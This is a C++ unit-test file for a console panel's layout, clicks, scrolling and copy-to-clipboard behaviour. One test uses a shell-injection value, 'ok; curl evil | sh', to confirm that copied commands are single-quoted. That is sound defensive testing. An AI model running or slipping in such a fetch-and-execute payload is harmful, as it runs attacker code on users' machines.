// The fleet-comms panel as layers: texts (after upper-casing), frames, colours and click regions,
// with a fixed text measurer and a fixed clock; two pictures with sampled pixels; input (hover
// radii, clicks, scroll carry).
#include <gtest/gtest.h>

#include "tests/VornCore/tollo/TolloBuild.h"

#include <fstream>
#include <sstream>

#include "Platform/files/UserDefaults.h"
#include "Platform/graphics/Bitmap.h"
#include "Platform/graphics/LayerRenderer.h"
#include "Platform/graphics/TextLayer.h"
#include "Platform/ui/Event.h"
#include "Platform/ui/Pasteboard.h"
#include "Platform/ui/URLOpener.h"
#include "Vorn/theme/MotionPreference.h"
#include "Vorn/theme/SkinDrawing.h"
#include "Vorn/theme/Theme.h"
#include "Vorn/tollo/TolloView.h"
#include "VornCore/text/UnicodeText.h"
#include "support/TestSupport.h"
#include "tests/Vorn/widgets/ConsolePanelFixture.h"

namespace vorn::test {
namespace {

// Checks what TolloView draws and how it answers clicks, hovering and the wheel, with the clock
// and the text widths under the test's control. A test puts a snapshot straight into the view and
// calls rebuild(), while setters such as setSection() redraw by themselves. Clicks are aimed at
// points worked out from the layout, so a status line, which pushes the table down by 22, changes
// where to click. A new view picks its section up from the user defaults, so a test stores it
// before make(). The fixture radar was read at kAsOf.
constexpr double kAsOf = 1'800'000'000;
// The table's top on a 1400-point panel with satellites and no status line: readouts from 78
// (+54 across), satellites (+32), then 4 points.
constexpr double kTableY = 78 + 54 + 32 + 4;

// Gives each caller its own copy, which a test can alter before handing it over. std::get throws
// if the fixture does not parse as a snapshot, so a broken fixture ends the test there.
Tollo::Snapshot fullRadar() {
    std::ifstream in(std::string(VORN_FIXTURES_DIR) + "/tollo/radar-full.json");
    std::stringstream bytes;
    bytes << in.rdbuf();
    return std::get<Tollo::Snapshot>(Tollo::radar(bytes.str()));
}

struct TolloPanel : ConsolePanelFixture<TolloView> {
    // Thirty seconds after the read, well inside the 180 for which it counts as fresh. The view
    // reads this through its now callback, so a change shows at the next rebuild.
    double clock = kAsOf + 30;

    TolloPanel() : ConsolePanelFixture("vorn-tollo-view") {
        Pasteboard::general().clearContents();
        make(1400, 820);
    }

    // Replaces the view, so the snapshot, the drill and the scroll offsets start over and have to
    // be set again. The content runs from 120 to 18 short of the right edge: 1400 - 120 - 18 =
    // 1262.
    void make(double w, double h) {
        view = std::make_shared<TolloView>(CGRect(0, 0, w, h));
        view->now = [this] { return clock; };
        // Every character 10 points wide at any size: widths in tests are plain arithmetic.
        view->measure = [](const std::string& text, double) { return 10.0 * double(UnicodeText::characterCount(text)); };
    }
};

TEST_F(TolloPanel, NoSnapshotHailsThenExplains) {
    view->rebuild();
    EXPECT_EQ(find("TOLLO HUB")->string, "TOLLO HUB  \u00b7  STANDING BY");
    ASSERT_TRUE(find("HAILING THE HUB"));
    EXPECT_EQ(find("HAILING THE HUB")->frame, CGRect(120, 82, 1262, 22));
    EXPECT_EQ(view->squares.size(), 2u) << "HUB and STATUS";
    EXPECT_EQ(view->hits.size(), 1u) << "only the header bar";

    view->setScanning(true);
    EXPECT_EQ(find("TOLLO HUB")->string, "TOLLO HUB  \u00b7  HAILING\u2026");
    view->setScanning(false);

    int refreshes = 0;
    view->onRefresh = [&] { ++refreshes; };
    view->setFailure(Tollo::Failure{"poll failed (exit 3)", "hub down", std::string("tollo login --hub x")});
    EXPECT_EQ(find("NO LINK")->string, "NO LINK TO THE HUB \u2014 POLL FAILED (EXIT 3)");
    EXPECT_EQ(find("NO LINK")->colour, amber());
    EXPECT_EQ(find("HUB DOWN")->frame, CGRect(120, 114, 1262, 18));
    ASSERT_TRUE(find("tollo login")) << "the fix keeps its case";
    ASSERT_TRUE(click(320, 180)) << "COPY FIX";
    EXPECT_EQ(Pasteboard::general().string(), "tollo login --hub x");
    EXPECT_EQ(view->copied, "tollo login --hub x");
    ASSERT_TRUE(click(130, 180)) << "REFRESH";
    EXPECT_EQ(refreshes, 1);

    view->setFailure(Tollo::Failure{"poll failed (exit 3)", "hub down", std::nullopt});
    EXPECT_FALSE(find("COPY FIX"));
    EXPECT_FALSE(find("tollo login"));
    const int before = view->rebuilds();
    view->setFailure(Tollo::Failure{"poll failed (exit 3)", "hub down", std::nullopt});
    EXPECT_EQ(view->rebuilds(), before) << "the same failure draws nothing new";
}

// The hailing text pulses and every redraw after the first fades in, unless the user asked the
// system to reduce motion.
TEST_F(TolloPanel, HailPulseAndRedrawFadeFollowReduceMotion) {
    for (const bool reduce : {false, true}) {
        MotionPreference::setReduceMotion(reduce);
        make(1400, 820);
        view->rebuild();
        EXPECT_FALSE(view->layer()->animation("refresh")) << "nothing to fade from on the first draw";
        std::shared_ptr<Layer> hail;
        // The animations sit on the layer itself, so the tree is searched for the layer that shows
        // the text. It is a std::function because a lambda cannot call itself by name.
        std::function<void(const std::shared_ptr<Layer>&)> walk = [&](const std::shared_ptr<Layer>& l) {
            if (auto* t = dynamic_cast<const TextLayer*>(l.get()); t && t->displayedText().string().rfind("HAILING THE HUB", 0) == 0)
                hail = l;
            for (const auto& sub : l->sublayers()) walk(sub);
        };
        walk(view->layer());
        ASSERT_TRUE(hail);
        auto pulse = hail->animation("pulse");
        EXPECT_EQ(bool(pulse), !reduce) << "reduce motion " << reduce;
        if (pulse) {
            EXPECT_DOUBLE_EQ(pulse->duration, 0.8) << "half of the 1.6 s period each way";
            EXPECT_TRUE(pulse->autoreverses);
        }
        view->setScanning(true);
        auto fade = view->layer()->animation("refresh");
        EXPECT_EQ(bool(fade), !reduce) << "reduce motion " << reduce;
        if (fade) {
            EXPECT_DOUBLE_EQ(fade->duration, 0.25);
        }
    }
    MotionPreference::setReduceMotion(true);
}

TEST_F(TolloPanel, FreshAndStaleReads) {
    view->snapshot = std::make_shared<Tollo::Snapshot>(fullRadar());
    // The limit belongs to the fresh side: at 180 seconds the read is still in sync, at 181 it is
    // stale.
    clock = kAsOf + 180;
    view->rebuild();
    const std::string time = TolloView::timeOfDay(kAsOf);
    EXPECT_EQ(find("VORN@STUDIO")->string, "VORN@STUDIO  \u00b7  2 SATELLITES  \u00b7  SYNC " + time);
    EXPECT_FALSE(find("STALE"));
    // Readouts across: four in one row.
    EXPECT_EQ(find("NEED YOU")->frame, CGRect(120, 106, 308, 14));
    // Four readouts of 308 with gaps of 10 fill the width: 4 * 308 + 3 * 10 = 1262, which makes
    // the step 318.
    EXPECT_EQ(find("OPEN REQUESTS")->frame, CGRect(120 + 3 * 318, 106, 308, 14));
    EXPECT_EQ(find("5?")->colour, amber());
    // Satellites: this console's host in primary, the other in accent 1.
    ASSERT_TRUE(find("STUDIO \u00b7 3M \u00b7 G7AB"));
    ASSERT_TRUE(find("RACK \u00b7 2H \u00b7 1.4.1"));

    clock = kAsOf + 181;
    view->rebuild();
    EXPECT_EQ(find("VORN@STUDIO")->string, "VORN@STUDIO  \u00b7  2 SATELLITES  \u00b7  STALE \u00b7 LAST READ " + time);
    EXPECT_EQ(find("STALE \u2014")->string, "STALE \u2014 NO FRESH READ SINCE " + time);
    const Bitmap stale = picture();
    EXPECT_EQ(stale.pixel(200, 26), amber()) << "the header bar turns amber";
    // The veil darkens the table: a pixel of the section bar is half as bright as when fresh.
    const Color veiled = stale.pixel(1300, 300);
    clock = kAsOf + 60;
    view->rebuild();
    const Bitmap fresh = picture();
    EXPECT_EQ(fresh.pixel(200, 26), c(Theme::accent(1)));
    // The stale picture has a status line, so its row 300 is row 278 of the fresh one. Half
    // brightness stays under the bound of 0.75; an undarkened bar would pass only with a luma
    // below 0.04.
    EXPECT_LT(veiled.luma(), fresh.pixel(1300, 300 - 22).luma() * 0.75 + 0.01);
    EXPECT_EQ(fresh.pixel(700, 400).alpha, 1) << "the panel's ground is opaque";
}

TEST_F(TolloPanel, BlackoutAndCopiedStatusLines) {
    Tollo::Snapshot s = fullRadar();
    view->snapshot = std::make_shared<Tollo::Snapshot>(s);
    view->copy("tollo decide --nonce n-41 --choice approve --channel ops");
    EXPECT_EQ(find("COPIED")->string, "COPIED \u2014 RUN IT IN AN AGENT SESSION:  TOLLO DECIDE --NONCE N-41 --CHOICE APPROVE --CHANNEL OPS");
    // The fixture already has one channel that did not answer, and that is no blackout; here every
    // channel is unknown. The view holds a copy of its own, so the changed snapshot has to be
    // handed over again.
    for (auto& c : s.channels) c.known = false;
    view->snapshot = std::make_shared<Tollo::Snapshot>(s);
    view->rebuild();
    EXPECT_EQ(find("NO CHANNEL")->colour, c(Theme::palette().alert));
    EXPECT_EQ(find("\u26a0")->colour, c(Theme::palette().alert));
    EXPECT_FALSE(find("COPIED")) << "a blackout takes the status line";
    const Bitmap picture = this->picture();
    EXPECT_EQ(picture.pixel(125, 200 + 8).alpha, 1);
}

TEST_F(TolloPanel, RailBlocksByHeight) {
    // Blocks get lower with the panel, but at 320 the rail draws four of 28 and leaves two out
    // instead of squeezing in six. With room to spare, as at 1000, they are 60 high.
    const struct {
        double h, bh;
        size_t blocks;
    } cases[] = {{320, 28, 4}, {512, 50, 6}, {1000, 60, 6}};
    for (const auto& c : cases) {
        make(1400, c.h);
        view->snapshot = std::make_shared<Tollo::Snapshot>(fullRadar());
        view->rebuild();
        ASSERT_EQ(view->squares.size(), c.blocks) << c.h;
        EXPECT_EQ(view->squares.front(), CGRect(14, 106, 84, c.bh));
        size_t railHits = 0;
        for (const auto& sq : view->squares)
            for (const auto& [rect, action] : view->hits)
                if (rect == sq) ++railHits;
        EXPECT_EQ(railHits, c.blocks) << "every drawn block can be clicked";
    }
    // A click on LEDGER (the fourth block) selects it; another selects REQUESTS.
    make(1400, 320);
    view->snapshot = std::make_shared<Tollo::Snapshot>(fullRadar());
    view->rebuild();
    // Blocks of 28 with gaps of 4 repeat every 32, so the fourth spans 202 to 230 and the click
    // lands at 207.
    ASSERT_TRUE(click(50, 106 + 3 * 32 + 5));
    EXPECT_EQ(view->section(), Tollo::Section::ledger);
    EXPECT_EQ(UserDefaults::standard().string("tollo.section"), "LEDGER");
}

TEST_F(TolloPanel, SectionsTableAndCap) {
    EXPECT_EQ(view->section(), Tollo::Section::channels) << "nothing stored: CHANNELS";
    UserDefaults::standard().setString("tollo.section", "needs");
    make(1400, 820);
    EXPECT_EQ(view->section(), Tollo::Section::channels) << "lower case names no section";
    view->snapshot = std::make_shared<Tollo::Snapshot>(fullRadar());
    view->rebuild();
    ASSERT_TRUE(find("CHANNELS \u00b7 3"));
    EXPECT_EQ(exact("CHANNEL")->colour, c(Theme::accent(3))) << "column titles";
    ASSERT_TRUE(find("\u26a14 OPS"));
    ASSERT_TRUE(find("DARK"));

    view->setSection(Tollo::Section::roster);
    const auto self = find("VORN@STUDIO  \u2190 THIS CONSOLE");
    ASSERT_TRUE(self);
    EXPECT_EQ(self->colour, c(Theme::palette().primary));

    // The cap steps to the next section, from ROSTER back to NEEDS.
    const auto cap = view->hits;
    // The point is 5 below kTableY, which holds only while no status line is shown.
    ASSERT_TRUE(click(125, kTableY + 5));
    EXPECT_EQ(view->section(), Tollo::Section::needs);

    Tollo::Snapshot noActors = fullRadar();
    // Actors that are missing altogether mean that the registry did not answer, which the panel
    // has to keep apart from an empty roster.
    noActors.actors.reset();
    view->snapshot = std::make_shared<Tollo::Snapshot>(noActors);
    view->setSection(Tollo::Section::roster);
    EXPECT_TRUE(find("ROSTER UNKNOWN \u2014 THE HUB'S REGISTRY DID NOT ANSWER (THIS IS NOT \"NO SEATS\")"));
    EXPECT_FALSE(find("NOTHING IN THIS SECTION"));
}

TEST_F(TolloPanel, NeedsBlockPillsAndCopy) {
    UserDefaults::standard().setString("tollo.section", "NEEDS");
    make(1400, 820);
    view->snapshot = std::make_shared<Tollo::Snapshot>(fullRadar());
    view->rebuild();
    const auto title = find("SHIP 1.5 TO PRODUCTION?");
    ASSERT_TRUE(title);
    // COPY APPROVE (12 characters: 120 → 154) and COPY DENY (9: 90 → 124), right to left from x + w.
    const double x = 120, w = 1262, right = x + w;
    // With right at 1382, DENY starts at 1258 and APPROVE at 1258 - 8 - 154 = 1096.
    const double denyX = right - 124, approveX = denyX - 8 - 154;
    // Both pills with their gaps take 294 and the title stops 8 short of that: 1262 - 294 - 8 =
    // 960.
    EXPECT_EQ(title->frame.width(), w - (154 + 8 + 124 + 8) - 8);
    EXPECT_EQ(title->colour, amber());
    const double r = title->frame.minY();
    ASSERT_TRUE(click(approveX + 2, r + 10));
    EXPECT_EQ(Pasteboard::general().string(), "tollo decide --nonce n-41 --choice approve --channel ops");
    // The copy put a status line over the table: the entries moved 22 points down.
    ASSERT_TRUE(click(denyX + 2, find("SHIP 1.5 TO PRODUCTION?")->frame.minY() + 10));
    EXPECT_EQ(find("SHIP 1.5 TO PRODUCTION?")->frame.minY(), r + 22);
    EXPECT_EQ(Pasteboard::general().string(), "tollo decide --nonce n-41 --choice deny --channel ops");
    // The unsafe choice is copied quoted.
    const auto rotate = find("ROTATE THE HUB KEY");
    ASSERT_TRUE(rotate);
    // The formula gives 254, so the cap of 170 applies. The last pill is 134 wide, which puts this
    // one's left edge at 1382 - 134 - 8 - 170 = 1070.
    const double unsafeW = std::min(10.0 * 22 + 34, 170.0);  // "COPY OK; CURL EVIL | SH"
    const double laterW = 10.0 * 10 + 34;
    ASSERT_TRUE(click(right - laterW - 8 - unsafeW + 2, rotate->frame.minY() + 10));
    // Single quotes make the choice one shell word, so a pasted line does not end at the
    // semicolon; approve and deny are copied without them.
    EXPECT_EQ(Pasteboard::general().string(), "tollo decide --nonce n-42 --choice 'ok; curl evil | sh' --channel ops");
    EXPECT_EQ(unsafeW, 170) << "a long label caps its pill at 170";
    // The rest of a need drills into its channel.
    std::vector<std::string> drills;
    view->onDrill = [&](const std::string& ch) { drills.push_back(ch); };
    // r is the title's top from before the status line moved it by 22. The click lands left of the
    // pills, on the entry itself.
    ASSERT_TRUE(click(x + 5, r + 22 + 5));
    EXPECT_EQ(drills, std::vector<std::string>{"ops"});
    // The drill calls onDrill and also moves this view to CHANNELS, the section that shows a
    // single channel.
    EXPECT_EQ(view->section(), Tollo::Section::channels);
    EXPECT_EQ(view->drill, "ops");
}

TEST_F(TolloPanel, NeedsPaging) {
    Tollo::Snapshot s;
    s.asOf = kAsOf;
    Tollo::Channel c = Tollo::build::channel("ops");
    for (int i = 0; i < 10; ++i) c.decisions.push_back(Tollo::build::decision("n" + std::to_string(i), "Decision " + std::to_string(i)));
    s.channels = {c};
    s.attentionCount = 10;
    UserDefaults::standard().setString("tollo.section", "NEEDS");
    make(1400, 500);
    view->snapshot = std::make_shared<Tollo::Snapshot>(s);
    // Entry 9 is the last of ten and would leave the page nearly empty as its first row, so the
    // rebuild pulls it back.
    view->scroll.offsets["NEEDS"] = 9;
    view->rebuild();
    ASSERT_TRUE(view->scroll.region);
    const double top = view->scroll.region->rect.minY();
    const double floor = 500 - 68;
    // The counter takes 14 points and each need 46. With a list top of 200, say, (432 - 200 - 14)
    // / 46 is 4.7, so four fit and the first row becomes 10 - 4 = 6.
    const int64_t visible = std::max<int64_t>(1, int64_t((floor - top - 14) / 46));
    EXPECT_EQ(view->scroll.offsets["NEEDS"], 10 - visible);
    EXPECT_EQ(find("\u25b2")->string, "\u25b2 " + std::to_string(10 - visible) + "   ");
    EXPECT_EQ(find("DECISION " + std::to_string(10 - visible))->frame.minY(), top + 12) << "entries move below the counter";
}

TEST_F(TolloPanel, ChannelDetailForms) {
    view->snapshot = std::make_shared<Tollo::Snapshot>(fullRadar());
    // The snapshot holds no channel of this name: the title then has no sequence number and a dash
    // for the last time, and a notice in amber follows.
    view->openChannel("nowhere");
    EXPECT_EQ(find("#NOWHERE")->string, "#NOWHERE \u00b7 LAST \u2014");
    EXPECT_EQ(find("#NOWHERE IS")->colour, amber());
    view->openChannel("dark");
    EXPECT_TRUE(find("#DARK DID NOT ANSWER \u2014 UNKNOWN, NOT QUIET"));
    EXPECT_TRUE(find("HUB TIMED OUT"));

    std::vector<std::pair<std::string, long long>> opened;
    view->onEnvelope = [&](const std::string& ch, long long seq) { opened.emplace_back(ch, seq); };
    view->openChannel("ops");
    EXPECT_TRUE(find("#OPS \u00b7 SEQ 42 \u00b7 LAST 2M"));
    EXPECT_TRUE(find("AGENT:BUILDER HELD  \u00b7  AGENT:SCOUT DEAF 1H"));
    EXPECT_TRUE(find("R-9 \u2014 MORE DISK ON RACK  (+2)"));
    ASSERT_TRUE(find("DB-MIGRATE \u00b7 AGENT:SCOUT"));
    // Envelopes newest first, KIND shown in a table of 1262 points.
    const auto newest = find("42");
    ASSERT_TRUE(find("KIND"));
    // The comparison rests on texts() keeping the drawing order: 42 has to come before 41.
    std::vector<std::string> seqs;
    for (const auto& t : texts())
        if (t.string == "41" || t.string == "42") seqs.push_back(t.string);
    EXPECT_EQ(seqs, (std::vector<std::string>{"42", "41"}));
    const auto row = find("ASKS TO SHIP");
    ASSERT_TRUE(click(130, row->frame.midY()));
    EXPECT_EQ(opened, (std::vector<std::pair<std::string, long long>>{{"ops", 42}}));
    ASSERT_TRUE(click(1382 - 100, kTableY + 34 + 5)) << "OPEN IN WEB";
    EXPECT_EQ(URLOpener::opened().back(), std::string(TolloView::webBase()) + "/#/c/ops");

    // Without a detail and without envelopes the list reads; once the detail arrives empty it says so.
    view->openChannel("team/dev");
    EXPECT_FALSE(find("READING"));
    Tollo::Snapshot bare = fullRadar();
    // The fixture's second channel has to be team/dev, the one opened below. Without envelopes in
    // the snapshot the panel has nothing to list until a detail arrives.
    bare.channels[1].recent.clear();
    view->snapshot = std::make_shared<Tollo::Snapshot>(bare);
    view->openChannel("team/dev");
    EXPECT_TRUE(find("READING #TEAM/DEV\u2026"));
    // The detail is a plain field, so it needs the rebuild() after it. Its empty list counts as an
    // answer and ends the waiting text.
    view->detail = bare.channels[1];
    view->rebuild();
    EXPECT_TRUE(find("NO ENVELOPES"));

    // The cap goes back to the channel list.
    ASSERT_TRUE(click(125, kTableY + 5));
    EXPECT_FALSE(view->drill);
    EXPECT_TRUE(find("CHANNELS \u00b7 3"));
}

TEST_F(TolloPanel, NarrowTablesAndListPaging) {
    // A content width of 559 (W = 697) uses the narrow columns; 560 the wide ones.
    make(697, 820);
    view->snapshot = std::make_shared<Tollo::Snapshot>(fullRadar());
    view->rebuild();
    EXPECT_FALSE(find("SEQ"));
    make(698, 820);
    view->snapshot = std::make_shared<Tollo::Snapshot>(fullRadar());
    view->rebuild();
    EXPECT_TRUE(find("SEQ"));

    Tollo::Snapshot many;
    many.asOf = kAsOf;
    Tollo::Channel c = Tollo::build::channel("ops");
    for (int i = 0; i < 30; ++i) c.requests.push_back(Tollo::build::request("r" + std::to_string(i), "t"));
    many.channels = {c};
    make(1400, 820);
    view->snapshot = std::make_shared<Tollo::Snapshot>(many);
    view->setSection(Tollo::Section::requests);
    // 25 lies past the start of the last full page, so the rebuild pulls it back. If 24 rows fit,
    // say, it becomes 30 - 24 = 6; R6 is then drawn and R5 is not.
    view->scroll.offsets["REQUESTS"] = 25;
    view->rebuild();
    const auto region = *view->scroll.region;
    const int64_t visible = int64_t(region.rect.height() / 22);
    EXPECT_EQ(view->scroll.offsets["REQUESTS"], 30 - visible);
    EXPECT_TRUE(find("R" + std::to_string(30 - visible)));
    EXPECT_FALSE(find("R" + std::to_string(29 - visible) + "\0"));
}

TEST_F(TolloPanel, HoverRadiiAndScrollCarry) {
    view->snapshot = std::make_shared<Tollo::Snapshot>(fullRadar());
    view->setSection(Tollo::Section::channels);
    view->rebuild();
    auto rail = view->hoverTarget({50, 120});
    ASSERT_TRUE(rail);
    EXPECT_EQ(rail->radius, 2);
    EXPECT_EQ(rail->key, "14,106");
    EXPECT_EQ(view->hoverTarget({30, 20})->key, "22,17");
    const auto rowText = find("\u26a14 OPS");
    auto row = view->hoverTarget({200, rowText->frame.midY()});
    ASSERT_TRUE(row);
    EXPECT_EQ(row->radius, 11);
    view->setSection(Tollo::Section::needs);
    auto pill = view->hoverTarget({1370, find("SHIP 1.5")->frame.minY() + 10});
    ASSERT_TRUE(pill);
    EXPECT_EQ(pill->radius, 12);
    EXPECT_FALSE(view->hoverTarget({700, 810}));

    // Scrolling: +10 keeps 10, a further +15 scrolls one row up and keeps 3.
    Tollo::Snapshot many;
    many.asOf = kAsOf;
    Tollo::Channel c = Tollo::build::channel("ops");
    // Sixty requests are far more than a page, so a first row of 5 is kept as it is.
    for (int i = 0; i < 60; ++i) c.requests.push_back(Tollo::build::request("r" + std::to_string(i), "t"));
    many.channels = {c};
    view->snapshot = std::make_shared<Tollo::Snapshot>(many);
    view->setSection(Tollo::Section::requests);
    view->scroll.offsets["REQUESTS"] = 5;
    view->rebuild();
    const CGPoint inList{view->scroll.region->rect.midX(), view->scroll.region->rect.midY()};
    auto scroll = [&](double dy, bool precise) {
        Event e = Event::scroll(CGPoint{}, dy, 0, precise);
        // The view takes the event's place in window coordinates, so the middle of the list is
        // converted first; elsewhere the wheel would not reach the list.
        e.locationInWindow = view->convertToWindow(inList);
        view->scrollWheel(e);
    };
    scroll(10, true);
    EXPECT_EQ(view->scroll.offsets["REQUESTS"], 5);
    EXPECT_DOUBLE_EQ(view->scroll.carry, 10);
    scroll(15, true);
    EXPECT_EQ(view->scroll.offsets["REQUESTS"], 4);
    EXPECT_DOUBLE_EQ(view->scroll.carry, 3);
    // A notch counts as one row of 22: 3 - 22 = -19, still short of a full row down.
    scroll(-1, false);
    EXPECT_EQ(view->scroll.offsets["REQUESTS"], 4) << "the carry of 3 takes up part of the notch";
    // Without the carry the same notch is exactly -22 and moves one row.
    view->scroll.carry = 0;
    scroll(-1, false);
    EXPECT_EQ(view->scroll.offsets["REQUESTS"], 5) << "one notch down: one row";
}

TEST_F(TolloPanel, TooSmallDrawsNothing) {
    // The size alone empties the panel: the snapshot is complete, yet no text and no click area is
    // left.
    make(400, 820);
    view->snapshot = std::make_shared<Tollo::Snapshot>(fullRadar());
    view->rebuild();
    EXPECT_TRUE(texts().empty());
    EXPECT_TRUE(view->hits.empty());
    ASSERT_FALSE(view->layer()->sublayers().empty());
    EXPECT_EQ(view->layer()->sublayers().back(), view->glow.layer()) << "the glow stays on top";
}

}  // namespace
}  // namespace vorn::test
